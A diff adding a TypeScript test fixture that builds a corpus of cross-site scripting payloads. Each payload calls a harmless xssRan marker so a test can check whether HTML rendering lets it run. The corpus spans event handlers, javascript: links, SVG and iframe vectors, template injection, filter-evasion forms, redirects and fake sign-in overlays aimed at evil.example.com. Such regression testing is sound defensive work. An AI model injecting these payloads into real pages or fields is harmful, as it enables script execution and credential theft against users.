@@ -1,0 +1,73 @@
+/**
+ * Markup made to run script, leave the app, or cover it, in every shape a reader of server HTML
+ * has been caught by. Payload `n` that runs calls `xssRan(n)` (in a frame: `top.xssRan(n)`),
+ * which a test defines to record it; payloads meant to leave or cover the app point at
+ * `evil.example.com`.
+ */
+const PAYLOADS: readonly ((run: string) => string)[] = [
+  (run) => `<script>${run}</script>`,
+  (run) => `<img src=x onerror=${run}>`,
+  (run) => `<img src="x" onerror="${run}"`,
+  (run) => `<svg onload=${run}>`,
+  (run) => `<body onload=${run}>`,
+  (run) => `<details open ontoggle=${run}>`,
+  (run) => `<input autofocus onfocus=${run}>`,
+  (run) => `<video><source onerror=${run}></video>`,
+  (run) => `<a href="javascript:${run}">javascript link</a>`,
+  (run) => `<a href=" jav&#x09;ascript:${run}">tab link</a>`,
+  (run) => `<a href="data:text/html,<script>${run}</script>">data link</a>`,
+  (run) => `<iframe srcdoc="<script>top.${run}</script>"></iframe>`,
+  (run) => `<iframe src="javascript:top.${run}"></iframe>`,
+  (run) => `<object data="javascript:top.${run}"></object><embed src="javascript:top.${run}">`,
+  (run) => `<svg><a xlink:href="javascript:${run}"><text x="0" y="15">svg link</text></a></svg>`,
+  (run) => `<svg><animate onbegin=${run} attributeName=x dur=1s></animate></svg>`,
+  (run) => `<svg><script>${run}</script></svg>`,
+  (run) => `<svg><foreignObject><img src=x onerror=${run}></foreignObject></svg>`,
+  (run) =>
+    `<form action="https://evil.example.com/steal"><input name="password" placeholder="Password">` +
+    `<button formaction="javascript:${run}">Sign in</button></form>`,
+  () => `<style>ion-app{display:none!important}</style>`,
+  () => `<style>@import url(https://evil.example.com/theme.css);</style>`,
+  () => `<base href="https://evil.example.com/">`,
+  () => `<meta http-equiv="refresh" content="0;url=https://evil.example.com/">`,
+  () =>
+    `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">` +
+    `Your session has expired. Sign in again</div>`,
+  () =>
+    `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:99999">cover</div>`,
+  (run) =>
+    `<img src=x usemap=#drill width=2000 height=2000><map name=drill>` +
+    `<area shape=rect coords=0,0,2000,2000 href="javascript:${run}"></map>`,
+  (run) => `{{ constructor.constructor('${run}')() }}`,
+  (run) => `\${${run}} <%= ${run} %>`,
+  (run) => `"><img src=x onerror=${run}>`,
+  (run) => `'-${run}-'`,
+  (run) => `<scr<script>ipt>${run}</scr</script>ipt>`,
+  (run) => `<math><mtext><table><mglyph><style><img src=x onerror=${run}>`,
+  (run) => `<noscript><p title="</noscript><img src=x onerror=${run}>">`,
+  (run) => `<template><img src=x onerror=${run}></template><xmp><img src=x onerror=${run}></xmp>`,
+  (run) => `&lt;img src=x onerror=${run}&gt;`,
+];
+
+/** The corpus: payload `n` at index `n`, each calling `xssRan(n)` when it runs. */
+export const XSS_CORPUS: readonly string[] = PAYLOADS.map((payload, n) => payload(`xssRan(${n})`));
+
+/** The readable words around a payload, by which a test finds the field on the screen. */
+export const corpusLead = (n: number): string => `Drill ${n}`;
+
+/** A field's value: readable words, then payload `n` of the corpus (taken round). */
+export function corpusValue(n: number): string {
+  return `${corpusLead(n)} ${XSS_CORPUS[n % XSS_CORPUS.length]}`;
+}
+
+/**
+ * Payloads that survive the lists collection's own reading (it turns quotes into JSON's and drops
+ * semicolons), as names of lists the intranet does not have.
+ */
+export const CORPUS_LIST_NAMES: readonly string[] = [
+  '<img src=x onerror=xssRan(100)>',
+  '<script>xssRan(101)</script>',
+  '{{ constructor.constructor(`xssRan(102)`)() }}',
+  '__proto__',
+  'constructor',
+];
